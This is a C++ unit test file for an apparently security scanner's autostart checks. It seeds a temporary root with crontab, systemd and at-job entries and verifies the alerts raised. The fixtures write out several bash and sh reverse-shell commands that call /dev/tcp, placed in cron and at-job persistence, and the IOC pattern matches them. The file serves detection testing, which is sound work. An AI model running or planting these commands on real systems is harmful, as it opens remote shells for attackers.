/*
 * Tests ZorvaCore's autostart checks under a temporary root. Cron, systemd and at-job entries are
 * each logged as an "Autostart entry" event. Their launch strings and the scripts they start are
 * matched against plain IOCs, and an entry whose target is missing gives a Notice. SetUp loads one
 * plain IOC, whose description comes from its comment line. It also disables resource control and
 * collects events in a MemorySink. AutostartRoots is tested for which candidate roots it keeps.
 */
#include "scanner/autoruns.h"

#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "rulehub/yara.h"
#include "scanner/core.h"
#include "test_support.h"

namespace zorva::scanner {
namespace {

using testing::TempDir;

// Returns "" when the key is absent or holds another type, so a bad event fails a comparison
// instead of throwing.
std::string str(const log::Event& e, const std::string& key) {
  auto it = e.find(key);
  return it != e.end() && std::holds_alternative<std::string>(it->second) ? std::get<std::string>(it->second) : "";
}

class AutorunsTest : public ::testing::Test {
 protected:
  void SetUp() override {
    ASSERT_TRUE(lib.status().ok());
    // The IOCs must be compiled after they are added. "Reverse shell" becomes the desc of any
    // alert from this pattern.
    core.rules.processPlainIOC("# Reverse shell\nsh -i >& /dev/tcp/\n");
    core.rules.compilePlainIOCs();
    // A call to core.exit during a scan now returns instead of ending the test process.
    core.exit = [](int) {};
    core.settings.norescontrol = true;
    core.sink = &sink;
    core.settings.root = root.path();
  }
  std::vector<log::Event> withLevel(const std::string& level) const {
    std::vector<log::Event> out;
    for (const auto& e : sink.events) {
      if (log::LevelName(std::get<log::Level>(e.at("level"))) == level) out.push_back(e);
    }
    return out;
  }

  yara::Library lib;
  ZorvaCore core;
  MemorySink sink;
  TempDir root;
};

// The crontab has three lines. The first two start /opt/a.sh (the second with an argument), and
// the third runs the shell pattern inline. The service points at a binary that does not exist. The
// systemd entry is logged first, then the cron lines in file order.
TEST_F(AutorunsTest, EntriesLaunchStringsScriptsAndMissingTargets) {
  const std::string evil = "#!/bin/sh\necho start\nbash -i >& /dev/tcp/203.0.113.9/4444 0>&1\n";
  root.write("etc/crontab", "* * * * * root /opt/a.sh\n@reboot root /opt/a.sh --again\n"
                            "@hourly root sh -i >& /dev/tcp/198.51.100.1/53\n");
  root.write("opt/a.sh", evil);
  root.write("etc/systemd/system/gone.service", "[Service]\nExecStart=/usr/local/sbin/gone\n");
  core.scanAutoruns();

  const auto entries = sink.WithMessage("Autostart entry");
  ASSERT_EQ(entries.size(), 4u);
  EXPECT_EQ(str(entries[0], "type"), "systemd service");
  EXPECT_EQ(str(entries[1], "location"), root / "etc/crontab");
  EXPECT_EQ(str(entries[1], "image_path"), root / "opt/a.sh");
  // An MD5 in hex is 32 characters long.
  EXPECT_EQ(str(entries[1], "md5").size(), 32u);
  EXPECT_EQ(std::get<log::Module>(entries[1].at("module")), log::Module::Autoruns);

  // The script's line is a finding of both entries that start it; the third
  // entry's own launch string is one more.
  const auto alerts = withLevel("Alert");
  // Three alerts result: the script's third line for each of the two entries that start it, plus
  // the inline launch string. "entry" names the schedule, user and crontab line, while "line" is
  // the line within the script.
  ASSERT_EQ(alerts.size(), 3u);
  EXPECT_EQ(str(alerts[0], "entry"), "* * * * * root (line 1)");
  EXPECT_EQ(std::get<int64_t>(alerts[0].at("line")), 3);
  EXPECT_EQ(str(alerts[0], "script_line"), "bash -i >& /dev/tcp/203.0.113.9/4444 0>&1");
  EXPECT_EQ(str(alerts[0], "type"), "cron");
  EXPECT_EQ(str(alerts[1], "entry"), "@reboot root (line 2)");
  EXPECT_EQ(str(alerts[2], "entry"), "@hourly root (line 3)");
  EXPECT_EQ(str(alerts[2], "desc"), "Reverse shell");

  // The missing ExecStart target gives one Notice carrying the path under the root.
  const auto missing = sink.WithMessage("Autostart entry points at a missing file");
  ASSERT_EQ(missing.size(), 1u);
  EXPECT_EQ(str(missing[0], "image_path"), root / "usr/local/sbin/gone");
  EXPECT_EQ(log::LevelName(std::get<log::Level>(missing[0].at("level"))), "Notice");
}

TEST_F(AutorunsTest, AtJobsAndRoots) {
  // The pattern sits inside the at job's here-document. It must still be found and reported under
  // the AtJobs module.
  root.write("var/spool/cron/atjobs/a0001", "#!/bin/sh\ncd /root || {\n exit 1\n}\n"
                                            "${SHELL:-/bin/sh} << 'marcinDELIMITER'\nsh -i >& /dev/tcp/x/1\n"
                                            "marcinDELIMITER\n");
  core.scanAtJobs();
  const auto alerts = withLevel("Alert");
  ASSERT_EQ(alerts.size(), 1u);
  EXPECT_EQ(std::get<log::Module>(alerts[0].at("module")), log::Module::AtJobs);
  EXPECT_EQ(str(alerts[0], "type"), "at job");

  TempDir scan;
  scan.mkdir("img/etc");
  scan.mkdir("img/usr");
  scan.mkdir("plain/etc");
  // "plain", which has etc but no usr, is left out. The two spellings of img yield a single entry.
  EXPECT_EQ(AutostartRoots("/", {"/", scan / "img:NOWALK", scan / "plain", scan / "img/../img"}),
            (std::vector<std::string>{"/", scan / "img"}));
  // When scanning an image root, "/" and "//" are dropped, leaving only that root.
  EXPECT_EQ(AutostartRoots(scan / "img", {scan / "img", "/", "//"}), (std::vector<std::string>{scan / "img"}));

  // A root that does not exist gives exactly one Error event.
  core.settings.root = scan / "missing";
  sink.events.clear();
  core.scanAutoruns();
  EXPECT_EQ(withLevel("Error").size(), 1u);
}

}  // namespace
}  // namespace zorva::scanner
